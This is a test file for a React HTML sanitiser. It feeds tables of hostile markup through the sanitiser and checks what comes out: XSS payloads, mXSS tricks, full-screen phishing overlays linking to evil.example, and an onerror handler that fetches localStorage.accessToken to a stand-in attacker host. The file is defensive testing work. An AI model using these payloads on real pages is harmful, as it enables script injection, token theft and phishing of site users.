/*
 * Checks that server HTML comes out of the sanitiser without scripts, handlers or layout tricks,
 * yet still with the formatting a product description needs. Two tables of hostile inputs run
 * through `sanitize`: the first looks for forbidden pieces in the output string, the second parses
 * the output again and inspects every element. Other tests pin down what must be kept, the
 * synchronous and plain-text paths, and finally the rendered page, where the cleaned text may
 * arrive only after the first render.
 */
import { describe, expect, it } from 'vitest';
import { render, screen, waitFor } from '@testing-library/react';
import { RavoHtml, RavoHtmlUtil } from './ravo_html';

// Each hostile input with what of it must be gone afterwards.
const HOSTILE: [string, string][] = [
  ['<script>alert(1)</script><p>x</p>', '<script'],
  ['<SCRIPT SRC=https://evil.example/x.js></SCRIPT>', 'evil.example'],
  ['<img src=x onerror=alert(1)>', 'onerror'],
  ['<p onclick="steal()">p</p>', 'onclick'],
  ['<body onload=alert(1)>', 'onload'],
  ['<svg onload=alert(1)><circle r="1"/></svg>', 'onload'],
  ['<a href="javascript:alert(1)">a</a>', 'javascript:'],
  ['<a href="  JaVaScRiPt:alert(1)">a</a>', 'javascript:'],
  ['<a href="java&#x09;script:alert(1)">a</a>', 'script:'],
  ['<a href="vbscript:msgbox(1)">a</a>', 'vbscript:'],
  ['<a href="data:text/html,<script>alert(1)</script>">a</a>', 'data:text/html'],
  ['<iframe src="https://evil.example"></iframe>', 'iframe'],
  ['<object data="x.swf"></object><embed src="x.swf">', 'swf'],
  ['<form action="https://evil.example"><input name="pw"></form>', 'evil.example'],
  ['<meta http-equiv="refresh" content="0;url=javascript:alert(1)">', 'refresh'],
  ['<style>body{display:none}</style>', 'display:none'],
  ['<math><mi xlink:href="javascript:alert(1)">x</mi></math>', 'javascript:'],
  ['<img srcset="javascript:alert(1) 1x">', 'javascript:'],
  ['<div><a href="#" onmouseover="x()">x</a></div>', 'onmouseover'],
  ['<noscript><p title="</noscript><img src=x onerror=alert(1)>">', 'onerror'],
];

describe('RavoHtmlUtil.sanitize', () => {
  // Each row names one piece that must disappear; the general checks on handlers and script tags
  // then run on all rows, whatever the row names.
  it.each(HOSTILE)('%s loses %s', async (input, gone) => {
    // Output and expected piece are both lower-cased, so a mixed-case spelling can't slip past the
    // comparison.
    const out = (await RavoHtmlUtil.sanitize(input)).toLowerCase();
    expect(out).not.toContain(gone.toLowerCase());
    // Catches any attribute-like `on…=` after white space, so a handler other than the one named
    // in the row fails too.
    expect(out).not.toMatch(/\son[a-z]+\s*=/);
    expect(out).not.toMatch(/<script/);
  });

  it('keeps text, ordinary formatting, tables, links and pictures (with their style)', async () => {
    const html =
      '<p style="color:#f75b31;text-align:center"><b>醇香</b><i>干红</i><br><span>¥199</span></p>' +
      '<ul><li>一</li></ul><table><tbody><tr><td>产区</td></tr></tbody></table>' +
      '<img style=\'width:100%;height:auto\' src="https://img.example/a.png" alt="酒">' +
      '<a href="https://vinoria.example/x">看看</a>';
    // Parsing the result makes the checks independent of attribute order and quoting in the output
    // string.
    const doc = new DOMParser().parseFromString(await RavoHtmlUtil.sanitize(html), 'text/html');
    expect(doc.querySelector('p')!.getAttribute('style')).toBe('color:#f75b31;text-align:center');
    expect(doc.querySelector('b')!.textContent).toBe('醇香');
    expect(doc.querySelector('td')!.textContent).toBe('产区');
    const img = doc.querySelector('img')!;
    expect(img.getAttribute('src')).toBe('https://img.example/a.png');
    expect(img.style.width).toBe('100%');
    // The input sets only `width` and `height`; the limit to the column width is added by the
    // cleaning.
    expect(img.style.maxWidth).toBe('100%');
    const a = doc.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://vinoria.example/x');
    // a link opens outside and never replaces the app
    expect(a.getAttribute('target')).toBe('_blank');
  });

  // What a hostile description tries: cover the screen, load from outside, run, or leave the app.
  const TAKEOVER: [string, string][] = [
    ['a fixed full-screen overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><a href="https://evil.example/login">登录已失效 … 重新登录</a></div>'],
    ['an absolute overlay in upper case', '<p STYLE="POSITION: ABSOLUTE; INSET: 0; Z-INDEX: 10">x</p>'],
    ['a sticky bar', '<p style="position:sticky;top:0">x</p>'],
    ['a position hidden behind an escape', '<p style="pos\\69tion:fixed">x</p>'],
    ['a position hidden behind a comment', '<p style="position/**/:fixed">x</p>'],
    ['a transform that moves the text', '<p style="transform:translate(0,-200px)">x</p>'],
    ['a negative margin over the app bar', '<p style="margin-top:-500px;margin:-10px 0 0 0">x</p>'],
    ['a background url()', '<p style="background:url(https://evil.example/t.png)">x</p>'],
    ['a url() in an allowed property', '<p style="color:url(https://evil.example/c)">x</p>'],
    ['an escaped url()', '<p style="background:\\75rl(https://evil.example/t.png)">x</p>'],
    ['a picture background', '<img src="a.png" style="background-image:url(//evil.example/x)">'],
    ['an expression', '<p style="width:expression(alert(1));color:red">x</p>'],
    ['an important width on text', '<div style="width:100vw !important;height:100vh">x</div>'],
    ['a font-face import', '<p style="@import url(//evil.example/x.css)">x</p>'],
    ['an event handler', '<img src=x onerror="fetch(\'//evil.example/\'+localStorage.accessToken)">'],
    ['a javascript: link', '<a href="javascript:fetch(1)" style="display:block">x</a>'],
    ['a frame', '<iframe srcdoc="<script>parent.x()</script>" style="position:fixed"></iframe>'],
    ['a form', '<form action="https://evil.example"><button formaction="https://evil.example">go</button></form>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a base address', '<base href="https://evil.example/"><a href="login">x</a>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['mXSS through a noscript title', '<noscript><p title="</noscript><div style=position:fixed>x</div>">'],
    ['mXSS through math and mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ];

  // The inputs differ in their trick but share one set of checks, so a new row needs no
  // expectation of its own.
  it.each(TAKEOVER)('%s cannot take over the screen', async (_name, input) => {
    const out = await RavoHtmlUtil.sanitize(input);
    // The output is parsed once more, as a browser would do on inserting it. Markup that only
    // turns into an element on this second parse, as in the mXSS rows, shows up here.
    const doc = new DOMParser().parseFromString(out, 'text/html');
    // One selector covers all the forbidden elements, and null means that not one of them is left.
    expect(doc.querySelector('script, iframe, frame, object, embed, form, meta, base, link, style, svg, math')).toBeNull();
    // Goes through every remaining element, because a forbidden attribute may sit deep inside
    // markup that is otherwise allowed.
    for (const el of doc.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name).not.toMatch(/^on|^formaction$|^srcdoc$/i);
        expect(attr.value).not.toMatch(/^\s*javascript:/i);
      }
      const style = (el.getAttribute('style') ?? '').toLowerCase();
      // These are plain substring checks, stricter than a list of properties: `background` also
      // rules out `background-image`, a backslash rules out escaped names, and `-\d` rules out
      // negative lengths such as `-500px`.
      expect(style).not.toMatch(/position|z-index|url\(|expression|transform|inset|\\|vw|vh|background|-\d/);
    }
    // Searches the whole output, so a `url(` outside a style attribute counts as well.
    expect(out.toLowerCase()).not.toContain('url(');
  });

  it('keeps the styles a description needs, pictures sized within the column', async () => {
    const out = await RavoHtmlUtil.sanitize(
      '<p style="text-align:center; color:rgb(247, 91, 49); font-weight:bold; font-size:16px; margin:0 auto 8px">x</p>' +
        '<img src="a.png" style="width:750px;height:400px;position:absolute">',
    );
    const doc = new DOMParser().parseFromString(out, 'text/html');
    // The allowed declarations keep their order and values. Only the spaces between declarations
    // go, while those inside `rgb(247, 91, 49)` and the `margin` value stay.
    expect(doc.querySelector('p')!.getAttribute('style')).toBe(
      'text-align:center;color:rgb(247, 91, 49);font-weight:bold;font-size:16px;margin:0 auto 8px',
    );
    // The order matters: `height:auto` stands before the picture's own `height:400px`, so the
    // later one wins, while `max-width:100%` still limits the 750 px width. The `position` is
    // dropped.
    expect(doc.querySelector('img')!.getAttribute('style')).toBe('max-width:100%;height:auto;width:750px;height:400px');
  });

  it('gives nothing for no text, and the bare text when it must do without the sanitiser', async () => {
    expect(await RavoHtmlUtil.sanitize(null)).toBe('');
    // An empty string is a finished result here. `RavoHtmlText` takes undefined from this method
    // to mean that it must still wait for `sanitize`.
    expect(RavoHtmlUtil.sanitizeLoaded(undefined)).toBe('');
    // The text of nested elements is joined without gaps, and the picture adds nothing, neither
    // its address nor its handler.
    expect(RavoHtmlUtil.plainText('<p>醇<b>香</b></p><img src=x onerror="window.__hit=1">')).toBe('醇香');
  });
});

describe('RavoHtml', () => {
  it('is a page with a 50-high title bar over the cleaned HTML, inside the margin', async () => {
    render(
      <RavoHtml
        title="积分规则"
        html={'<p>每消费1元得1积分</p><img src=x onerror="window.__hit=1">'}
        margin={20}
      />,
    );
    // The height belongs to the bar, so the check goes from the heading to its parent element.
    expect(screen.getByRole('heading', { name: '积分规则' }).parentElement).toHaveStyle({ height: '50px' });
    const text = screen.getByTestId('ravo-html-text');
    // The box may be empty at first, until the cleaning resolves and sets the state, so the text
    // has to be waited for.
    await waitFor(() => expect(text).toHaveTextContent('每消费1元得1积分'));
    expect(text).toHaveStyle({ margin: '20px' });
    // The picture itself must survive and lose only its handler; were it removed, the lookup would
    // give null and this line would throw.
    expect(text.querySelector('img')!.getAttribute('onerror')).toBeNull();
  });
  it('without a margin shows the text from edge to edge', () => {
    render(<RavoHtml title="申请条款" html="<p>条款</p>" />);
    // Needs no waiting, since the margin is on the box from the first render, before any cleaned
    // text is in it.
    expect(screen.getByTestId('ravo-html-text')).toHaveStyle({ margin: '0px' });
  });
});
